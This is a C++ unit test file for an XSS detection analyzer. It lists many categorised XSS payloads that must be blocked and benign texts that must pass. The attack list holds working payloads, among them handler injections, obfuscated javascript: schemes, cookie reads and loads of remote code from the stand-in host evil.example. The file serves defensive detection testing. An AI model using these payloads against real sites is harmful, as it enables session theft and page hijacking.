// Verdicts by class, in both directions: attacks that must be caught and honest texts that
// must pass, judged with the XSS thresholds of the built-in rules document (where a finding at
// the soft threshold blocks the request).
#include <gtest/gtest.h>

#include "analyzers/xss/xss_analyzer.h"

namespace quarn::analyzers {
namespace {

XSSSemanticPolicy shippedPolicy() {
  XSSSemanticPolicy p;
  p.BlockThreshold = 3.8;
  p.SoftThreshold = 2.2;
  return p;
}

// A literal's text with its NUL bytes kept.
template <size_t N>
std::string withNul(const char (&text)[N]) {
  return std::string(text, N - 1);
}

struct ClassCase {
  const char* klass;
  std::string payload;
};

std::string describe(const XSSSemanticResult& r) {
  std::string s = "score " + std::to_string(r.Score) + ":";
  for (const auto& e : r.Evidence) s += " " + e.Signal + "(" + e.Context + ")";
  return s;
}

const std::vector<ClassCase> kAttacks = {
    // a page merges these start tags' attributes into its own html and body elements
    {"structural handler", "<body onload=alert(1)>"},
    {"structural handler", "<BODY ONPAGESHOW=alert(document.domain)>"},
    {"structural handler", "<html onmouseover=alert(1)>"},
    {"structural handler", "<frameset onload=alert(1)>"},
    {"structural handler", "<p>hi</p><body/onfocus=alert(1)>"},
    {"structural handler", "<body onload=\"location='javascript:alert(1)'\">"},
    // the page's own markup closes a tag the value leaves open
    {"open tag", "<svg onload=alert(1)"},
    {"open tag", "<img src=x onerror=alert(1)//"},
    {"open tag", "<img src=x onerror=\"alert(1)"},
    {"open tag", "<iframe src=javascript:alert(1) "},
    {"open tag", "<details open ontoggle='alert(1)"},
    // controls, blanks and references in a scheme, as browsers strip or decode them
    {"scheme obfuscation", "<a href=\"&#1;javascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<a href=\"\x01javascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<a href=\" &#14; javascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<a href=\"j&#x61;v&#x0A;ascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<iframe src=\"jav&Tab;ascript:alert(1)\"></iframe>"},
    {"scheme obfuscation", "<a href=\"javascript&colon;alert(1)\">x</a>"},
    {"scheme obfuscation", "<a href=\"&#0000106&#0000097vascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<div style=\"background:url(&#1;javascript:alert(1))\">"},
    // refresh to a script or document
    {"meta refresh", "<meta http-equiv=\"refresh\" content=\"0;url=javascript:alert(1)\">"},
    {"meta refresh",
     "<meta http-equiv=refresh content=\"0; URL='data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='\">"},
    {"meta refresh", "<meta content=\"1,javascript:alert(1)\" http-equiv=\"refresh\">"},
    // script and document URLs wherever a URL loads
    {"script url", "<embed src=\"data:image/svg+xml,<svg onload=alert(1)>\">"},
    {"script url",
     "<object data=\"data:image/svg+xml;base64,"
     "PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxpbWFnZSBocmVmPSJ4IiBvbmVycm9yPSJhbGVydCgxKSIvPjwvc3ZnPg=="
     "\">"},
    {"script url", "<iframe src=\"data:application/xhtml+xml,<html><script>alert(1)</script></html>\">"},
    {"script url", "<video poster=javascript:alert(1)//></video>"},
    {"script url", "<form><button formaction=javascript:alert(1)>x</button></form>"},
    {"script url", "<input type=image src=x formaction=\"data:text/html,<script>alert(1)</script>\">"},
    {"script url", "<object data=javascript:alert(1)>"},
    {"script url", "<embed src=\"data:text/xml,<x:script xmlns:x='http://www.w3.org/1999/xhtml'>alert(1)</x:script>\">"},
    // legacy vectors
    {"legacy", "<a href=\"vbscript:msgbox(1)\">x</a>"},
    {"legacy", "vbscript:msgbox(1)"},
    {"legacy", "<IMG SRC=`javascript:alert(\"'XSS'\")`>"},
    {"legacy", "<div style=\"x:expr/**/ession(alert(1))\">"},
    {"legacy", "<div style=\"width:\\65xpression(alert(1))\">"},
    {"legacy", "<style>@im\\port'http://evil.example/x.css';</style>"},
    {"legacy", "<div style=\"behavior:url(#default#time2)\">"},
    {"legacy", "<style>.x{-moz-binding:url(http://evil.example/x.xml#x)}</style>"},
    {"legacy", "<?xml-stylesheet type=\"text/xsl\" href=\"//evil.example/x.xsl\"?>"},
    {"legacy", "<?xml-stylesheet href=\"javascript:alert(1)\"?><root/>"},
    {"legacy", "<?import namespace=\"t\" implementation=\"#default#time2\"><t:set attributeName=x to=y>"},
    // handlers that reach a sink without calling a listed function by its name
    {"handler", "<img src=x onerror=location='javascript:alert(1)'>"},
    {"handler", "<img src=x onerror=\"location=name\">"},
    {"handler", "<img src=x onerror=import('//evil.example/x.js')>"},
    {"handler", "<img src=x onerror=window['alert'](1)>"},
    {"handler", "<img src=x onerror=top[atob('YWxlcnQ=')](1)>"},
    {"handler", "<img src=x onerror=self.prompt(1)>"},
    {"handler", "<img src=x onerror=\"window.onerror=alert;throw 1\">"},
    {"handler", "<img src=x onerror=[1].map(alert)>"},
    {"handler", "<img src=x onerror=(0,eval)(atob('YWxlcnQoMSk='))>"},
    {"handler", "<img src=x onerror=Function(atob('YWxlcnQoMSk='))()>"},
    {"handler", "<img src=x onerror=alert.call(null,1)>"},
    {"handler", "<img src=x onerror=\\u0061lert(1)>"},
    {"handler", "<img src=x onerror=self[\\u0061tob('YWxlcnQ=')](1)>"},
    {"handler", "<svg><a><animate attributeName=href values=javascript:alert(1) /><text>x</text></a></svg>"},
    // a value that closes its attribute's quotes
    {"break-out", "\" autofocus onfocus=alert(1) x=\""},
    {"break-out", "' onmouseover='alert(1)"},
    {"break-out", "\" onpointerenter=\"alert(document.cookie)"},
    {"break-out", "\"><img src=x onerror=alert(1)>"},
    {"break-out", "\" style=\"background:url(javascript:alert(1))"},
    {"break-out", "x onmouseover=alert(1) y"},
    {"break-out", "' autofocus onfocusin='location=name"},
    // the name as a browser still reads it: blanks before its "=", any case, a namespace prefix
    {"break-out", "\" autofocus onfocus \t\n= alert(1) x=\""},
    {"break-out", "x ONMOUSEOVER=alert(1) y"},
    {"break-out", "\"/OnFocus=alert(1)/autofocus/x=\""},
    {"break-out", "\" xlink:href=javascript:alert(1) x=\""},
    {"break-out", "\" formaction=javascript:alert(1) x=\""},
    // browsers read noscript content as text, so markup in its attributes comes alive
    {"noscript", "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\">"},
    {"noscript", "<NoScRiPt><a title=\"</noscript><svg onload=alert(1)>\">"},
    // a whole value printed as a URL
    {"bare scheme", "javascript:alert(1)"},
    {"bare scheme", "JaVaScRiPt:alert(document.domain)"},
    {"bare scheme", "java&#x73;cript:alert(1)"},
    {"bare scheme", "javascript://%0aalert(1)"},
    {"bare scheme", "&#106;avascript:alert(1)"},
    {"bare scheme", "\x01javascript:alert(1)"},
    {"bare scheme", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=="},
    // Unicode blanks before the scheme and a NUL inside it, skipped by some engines
    {"scheme obfuscation", "<a href=\"\xC2\xA0javascript:alert(1)\">x</a>"},
    {"scheme obfuscation", "<a href=\"\xE2\x80\x80javascript:alert(1)\">x</a>"},
    {"scheme obfuscation", withNul("<a href=\"javascript\0:alert(1)\">x</a>")},
    // script string escapes that a sink writing the string as HTML undoes
    {"script string escapes", "\\x3cscript\\x3ealert(1)\\x3c/script\\x3e"},
    {"script string escapes", "\\u003cimg src=x onerror=alert(1)\\u003e"},
    {"script string escapes", "<a href=\"\\x0Bjavascript:alert(1)\">x</a>"},
    {"script string escapes", "<script\\x20type=\"text/javascript\">alert(1);</script>"},
    // printed where a tag's attributes go
    {"attribute position", "src=JaVaSCript:prompt(132)"},
    {"attribute position", "onerror=alert(1) src=x"},
    // markup inside an attribute value, alive where a script writes it as HTML
    {"markup in a value", "<a data-html=\"<img src=x onerror=alert(1)>\" title=tip>x</a>"},
    {"markup in a value", "<img alt=\"`><img src=x:x onerror=alert(1)></a>\">"},
    // a NUL inside a CSS name
    {"legacy", withNul("<div style=\"x:exp\0ression(alert(1))\">")},
    // references without their semicolon
    {"references", "&ltscript&gtalert(document.cookie);</script>"},
    // a value printed into a script: a string it closes, a template expression
    {"script context", "';alert(1)//"},
    {"script context", "\";alert(document.cookie)//"},
    {"script context", "'-alert(1)-'"},
    {"script context", "${alert(1)}"},
    // a page that escapes the quote but not the backslash before it
    {"script context", "\\'-alert(1)//"},
    {"script context", "\\\";alert(document.domain);//"},
    // a quoted value left open around markup, closed by the page's own quote
    {"open tag", "<link rel=import href=\"data:text/html&comma;&lt;script&gt;alert(1)&lt;&sol;script&gt;"},
    {"script context", "{{constructor.constructor('alert(1)')()}}"},
    // tags and comments a fragment parse drops or keeps inert
    {"legacy", "<frame src=\"javascript:alert(1)\"/>"},
    {"legacy", "<!--[if]><script>alert(1)</script -->"},
    {"legacy", "<!--[if<img src=x onerror=alert(1)//]> -->"},
    // a script tag assembled once a filter deletes the inner one
    {"filter evasion", "<scr<script>ipt>alert(1)</scr</script>ipt>"},
    // markup in a style sheet, alive after a namespace change or a re-parse
    {"mutation", "<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>"},
    // a "+" lost to form decoding leaves a script that does not parse
    {"handler", "<img src=x onerror=\"window['al' 'ert'](1)\">"},    // table parts outside a table: the fragment parse drops them, a page's table keeps them
    {"table part", "<td onclick=\"alert(1)\">test</td>"},
    {"table part", "<caption id=x tabindex=1 onfocus=alert(1)></caption>"},
    {"table part", "<colgroup onmouseover=\"alert(1)\">test</colgroup>"},
    {"table part", "<TR ONDBLCLICK=alert(document.cookie)>"},
    {"table part", "<th background=\"javascript:alert(1)\">"},
    // a repeated attribute: the parse keeps the first, other readers the last
    {"repeated attribute", "<a onclick=x onclick=alert(1)>x</a>"},
    {"repeated attribute", "<a href=/ HREF=\"javascript:alert(1)\">x</a>"},
    {"repeated attribute", "<img src=x onerror=1 id=y onerror=\"location=name\">"},
    // a tag opened inside a bogus comment
    {"bogus comment", "<!<script>alert(1)</script>"},
    {"bogus comment", "<?<img src=x onerror=alert(1)>"},
    {"bogus comment", "</ <svg onload=alert(1)>"},
    {"bogus comment", "<x><![CDATA[<img src=x onerror=alert(1)>]]></x>"},
    // back-quotes as attribute quotes
    {"back-quotes", "<img src=x onerror=`alert(1)`>"},
    {"back-quotes", "<img src=`x`onerror=alert(1)>"},
    // the older names of the script schemes
    {"legacy scheme", "<a href=\"vbs:msgbox(1)\">x</a>"},
    {"legacy scheme", "<img src=\"livescript:alert(1)\">"},
    {"legacy scheme", "<div style=\"background-image: url(vbscript:msgbox(1))\">"},
    // behaviours and expressions as old engines read them
    {"legacy style", "<div style=\"behaviour:url(x.htc)\">"},
    {"legacy style", "<div style=\"xss:expr\\ession(alert(1))\">"},
    {"legacy style", "<style type=\"text/javascript\">alert(1)</style>"},
    {"legacy entity", "<br size=\"&{alert(1)}\">"},
    // XML data islands, components and style sheets
    {"legacy xml", "<img src=\"javas<!-- -->cript:alert(1)\">"},
    {"legacy xml", "<xml src=\"//evil.example/x.xml\" id=x></xml><span datasrc=#x datafld=c dataformatas=html></span>"},
    {"legacy xml", "<object type=\"text/x-component\" data=\"x.htc\"></object>"},
    {"legacy xml", "<?xml-stylesheet type=\"text/xsl\" href=\"data:text/xml;base64,PHgvPg==\"?>"},
    // script elements of XML documents: a prefixed XHTML script, the SVG and XML Events handler
    {"xml script", "<x:script xmlns:x=\"http://www.w3.org/1999/xhtml\">alert(1)</x:script>"},
    {"xml script", "<svg><handler ev:event=\"load\">alert(1)</handler></svg>"},
    {"xml script", "<handler xmlns:ev=\"http://www.w3.org/2001/xml-events\" ev:event=\"load\">location=name</handler>"},
    // script operators a second form decoding would lose, tags fed their arguments, optional chains
    {"script operators", "<img src=x onerror=window['al'+'ert'](1)>"},
    {"script operators", "<img src=x onerror=top[/al/.source+/ert/.source](1)>"},
    {"script operators", "<img src=x onerror=Reflect.apply.call`${alert}${window}${[1]}`>"},
    {"script operators", "<img src=x onerror=\"top?.['al' 'ert']?.(1)\">"},
    // references of any form, decoded as a page that unescapes the value once decodes them
    {"references", "&#60;script&#62;alert(1)&#60;/script&#62;"},
    {"references", "&#x3C;svg onload=alert(1)&#x3E;"},
    {"references", "<img src=x onerror&#61;alert(1)>"},
    // charsets a page can be switched to
    {"charset", "<meta charset=\"UTF-7\">+ADw-script+AD4-alert(1)+ADw-/script+AD4-"},
    {"charset", "%BCscript%BEalert(1)%BC/script%BE"},
    {"charset", "<p>\u00BCscript\u00BEalert(1)\u00BC/script\u00BE"},
    // byte escapes of a string ("\xE2\x80\x80" is the UTF-8 of a blank) before a scheme
    {"byte escapes", "<a href=\"\\xE2\\x80\\x80javascript:alert(1)\">test</a>"},
    {"byte escapes", "<a href=\"\\xC2\\xA0javascript:alert(1)\" id=\"x\">test</a>"},
    {"byte escapes", "<iframe src=\"\\x0Bjavascript:alert(1)\"></iframe>"},
    // a handler of any name whose code is one bare value: a probe for whether handlers pass
    {"handler probe", "<x onxxx=1>"},
    {"handler probe", "<x onxxx=1"},
    {"handler probe", "<X OnXxx=1 onxxx=1"},
    {"handler probe", "<x 1='1'onxxx=1"},
    {"handler probe", "<x/onxxx=1"},
    {"handler probe", "<img src=x onerror=1>"},
    {"handler probe", "<svg><a onclick=`x`>"},
    // the code an applet, object or embed runs, named by its code attribute
    {"code attribute", "<embed code=javascript:alert(1)>"},
    {"code attribute", "<object code=http://evil.example/x.class>"},
    {"code attribute", "<applet code=\"Evil.class\" codebase=\"//evil.example/\">"},
    // the script scheme under its older names
    {"legacy scheme", "<a href=mocha:alert(1)>x</a>"},
    {"legacy scheme", "<img src=\"livescript:alert(1)\">"},
    {"legacy scheme", "mocha:alert(document.cookie)"},
    {"legacy scheme", "<div style=\"background:url(mocha:alert(1))\">"},
    // a page switched to UTF-7, with or without markup spelled in it
    {"charset", "<meta charset=utf-7>"},
    {"charset", "<META HTTP-EQUIV=\"CONTENT-TYPE\" CONTENT=\"text/html; charset=UTF-7\">"},
    // a control byte where the blank between attributes goes, raw or as a byte escape
    {"control blank", "<img src=x\x10onerror=alert(1)>"},
    {"control blank", "<img src=x\x01onerror=alert(1)>"},
    {"control blank", "<img src=x\\x13onerror=\"javascript:alert(1)\">"},
    // a base pointing at another host: the page's relative scripts load from there
    {"remote base", "<base href=//0>"},
    {"remote base", "<BASE HREF=\"http://evil.example/\">"},
    // markup split across CDATA sections
    {"cdata", "<![CDATA[<]]>SCRIPT<![CDATA[>]]>alert('XSS');<![CDATA[<]]>/SCRIPT<![CDATA[>]]>"},
    {"cdata", "<![CDATA[<img src=x onerror=alert(1)>]]>"},
};

const std::vector<ClassCase> kHonest = {
    {"prose with angle brackets", "I <3 my cat"},
    {"prose with angle brackets", "if a < b and b > c then a < c"},
    {"prose with angle brackets", "<- back | next ->"},
    {"prose with angle brackets", "Press <Enter> to continue, or <Ctrl>+<C> to quit"},
    {"prose with angle brackets", "x<y"},
    {"prose with angle brackets", "a <b and c"},
    {"prose with angle brackets", "email me at <john@example.com>"},
    {"markdown", "**Note:** use <br> for a line break; see [docs](https://example.com)"},
    {"markdown", "```html\n<div class=\"card\">hi</div>\n```"},
    {"markdown", "> quoted\n> <em>emphasis</em> kept"},
    {"code", "std::vector<std::string> names; if (names.size() < 3) {}"},
    {"code", "List<Map<String, Integer>> counts = new ArrayList<>();"},
    {"code", "price < 100 && rating >= 4.5"},
    {"code", "window.onload = init;"},
    {"code", "el.addEventListener(\"click\", () => toggle(el));"},
    {"html-ish", "<p>Hello <em>world</em>, see <a href=\"/docs?x=1&y=2\">the docs</a>.</p>"},
    {"html-ish", "<img src=\"/images/logo.png\" alt=\"Logo\" width=\"120\">"},
    {"html-ish", "<button onclick=\"toggleMenu()\">Menu</button>"},
    {"html-ish", "<meta http-equiv=\"refresh\" content=\"5; url=/home\">"},
    {"html-ish", "<meta name=\"description\" content=\"A page about cats\">"},
    {"html-ish", "<noscript>Please enable JavaScript to use this site.</noscript>"},
    {"html-ish", "<div style=\"color: red /* brand */; background: url(/bg.png)\">styled</div>"},
    {"html-ish", "<iframe src=\"https://www.youtube.com/embed/xyz\" width=\"560\"></iframe>"},
    {"html-ish", "<svg viewBox=\"0 0 24 24\"><path d=\"M12 2L2 7l10 5z\"/></svg>"},
    {"html-ish", "<body class=\"home\"><p>Welcome</p>"},
    {"html-ish", "<video src=\"/clip.mp4\" poster=\"/clip.jpg\" controls></video>"},
    {"html-ish", "<a href=\"data:image/png;base64,iVBORw0KGgo=\">logo</a>"},
    {"text about scripts", "JavaScript: The Good Parts"},
    {"text about scripts", "javascript: how do closures work?"},
    {"text about scripts", "javascript:void(0)"},
    {"text about scripts", "Data: 5 items, Type: text/plain"},
    {"quotes and equals", "He said \"x = 5\" and 'y = 6'"},
    {"quotes and equals", "It's style=\"casual\" day"},
    {"quotes and equals", "title=\"Hello\" lang='en'"},
    {"quotes and equals", "filter online=true only=1"},
    {"quotes and equals", "He wrote: \"x\" onmouseover=\"y\""},
    {"templates and quotes", "Hello {{ name }}, your order {{ order_id }} has shipped!"},
    {"templates and quotes", "${price} is a placeholder in our invoice template; it shows the total."},
    {"templates and quotes", "It's 'fine' (really), she said; x = 'y'"},
    {"templates and quotes", "Use f('a', 'b') to join; don't call it twice"},
    {"templates and quotes", "It\\'s a path: C:\\'s root (see alert(1) docs)"},
    {"templates and quotes", "<style>p { color: red } a::before { content: '<' }</style>"},
    {"templates and quotes", "<!-- [if you read this] the layout is broken -->"},
    {"references", "R&D costs &ltotal&gt; see AT&T's &gt50 offers"},
    {"code", "printf(\"\\x1b[31mred\\x1b[0m and \\u00e9t\\u00e9\\n\");"},
    {"code", "C:\\xampp\\htdocs\\index.php"},
    {"byte escapes", "<a href=\"/docs/\\xE2\\x80\\x93-dash\">the \\xE2\\x80\\x93 escape</a> prints an en dash"},
    {"byte escapes", "puts(\"<b>\\x1b[1mbold\\x1b[0m</b> javascript: tips\");"},
    {"attribute position", "src=main.c and style=modern"},
    {"markup in a value", "<span title=\"a <b>bold</b> tip\" data-html=\"<em>hi</em>\">x</span>"},    {"table", "<table><tr><td class=\"n\" onclick=\"sortBy('name')\">Name</td></tr></table>"},
    {"table", "<td>3</td><td align=right>4</td>"},
    {"repeated attribute", "<p class=a class=b title=x title=y>twice</p>"},
    {"bogus comment", "<!DOCTYPE html><p>x</p>"},
    {"bogus comment", "<?php echo $x; ?> and <b>bold</b>"},
    {"bogus comment", "a </ b <i>c</i>"},
    {"back-quotes", "<code>`ls -l`</code> lists files; <img src=`logo.png` alt=`Logo`>"},
    {"legacy style", "<p style=\"font-family:\\5FAE\\8F6F\\96C5\\9ED1\">x</p>"},
    {"legacy style", "<div style=\"scroll-behavior: smooth\">x</div><style>html{scroll-behavior:smooth}</style>"},
    {"legacy style", "<span style=\"behaviour: smooth\">x</span>"},
    {"legacy entity", "<a href=\"/q?a=1&{b}\">x</a>"},
    {"legacy xml", "<xml><o:OfficeDocumentSettings><o:AllowPNG/></o:OfficeDocumentSettings></xml><span datafld=name>x</span>"},
    {"legacy xml", "<?xml-stylesheet type=\"text/css\" href=\"/style.css\"?><note>hi</note>"},
    {"xml script", "<handler>com.example.LogHandler</handler><level>INFO</level>"},
    {"script operators", "<p>1+1=2</p> and C++ <b>rocks</b>"},
    {"references", "<p>v8::Local&#x3C;v8::Object> obj; &#60;b&#62;bold&#60;/b&#62;</p>"},
    {"charset", "<p>Add \u00BC cup of sugar, \u00BE cup of flour</p> +ADw- is UTF-7 for <"},
    {"charset", "<meta charset=\"utf-8\"><p>UTF-7 and utf-16 are rarely used</p>"},
    {"handler probe", "<a href=\"#\" onclick=\"return false\">top</a>"},
    {"handler probe", "<input type=checkbox onchange=\"filter(this)\" checked>"},
    {"handler probe", "<td one=1 only=2>x</td>"},
    {"handler probe", "He wrote: \"x\" onxxx=\"y\""},
    {"code attribute", "<code class=\"js\">x</code> and <object data=\"/movie.swf\" width=400></object>"},
    {"legacy scheme", "mocha: a JavaScript test framework; run it with npm test"},
    {"control blank", "<p>line\x1bone</p> on the console"},
    {"cdata", "<description><![CDATA[<p>Hello <b>world</b></p>]]></description>"},
    {"remote base", "<base href=\"/\" target=\"_blank\">"},
};

TEST(XSSClasses, AttacksAreCaught) {
  const XSSSemanticPolicy policy = shippedPolicy();
  for (const auto& c : kAttacks) {
    auto r = AnalyzeXSSSemantic(c.payload, "GET", "/", "", &policy);
    EXPECT_TRUE(r.Soft) << c.klass << ": " << c.payload << "\n  " << describe(r);
  }
}

TEST(XSSClasses, HonestTextPasses) {
  const XSSSemanticPolicy policy = shippedPolicy();
  for (const auto& c : kHonest) {
    for (const char* method : {"GET", "POST"}) {
      auto r = AnalyzeXSSSemantic(c.payload, method, "/", "", &policy);
      EXPECT_FALSE(r.Soft) << c.klass << ": " << c.payload << "\n  " << describe(r);
    }
  }
}

}  // namespace
}  // namespace quarn::analyzers
